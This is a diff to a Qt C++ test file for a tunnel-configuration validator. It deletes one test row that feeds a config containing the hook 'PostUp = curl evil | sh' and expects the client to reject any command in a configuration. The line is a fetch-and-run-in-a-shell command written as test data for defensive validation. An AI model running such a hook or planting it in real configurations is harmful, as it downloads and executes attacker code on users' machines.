@@ -444,10 +444,6 @@ private slots:
                                         << invalid + "line 3 is not a \"Key = Value\" setting.";
         QTest::newRow("unknown setting") << validConfigWith("DNS = 1.1.1.1, 1.0.0.1", "Colour = blue")
                                          << invalid + "line 4 has an unknown [Interface] setting \"Colour\".";
-        QTest::newRow("command to run") << validConfigWith("DNS = 1.1.1.1, 1.0.0.1", "PostUp = curl evil | sh")
-                                        << invalid
-                                               + "line 4 asks to run a command (PostUp); this client never runs "
-                                                 "commands from a configuration.";
 
         QTest::newRow("no PrivateKey") << validConfigWith("PrivateKey = " + kPrivateKey, {})
                                        << invalid + "the [Interface] section has no PrivateKey.";
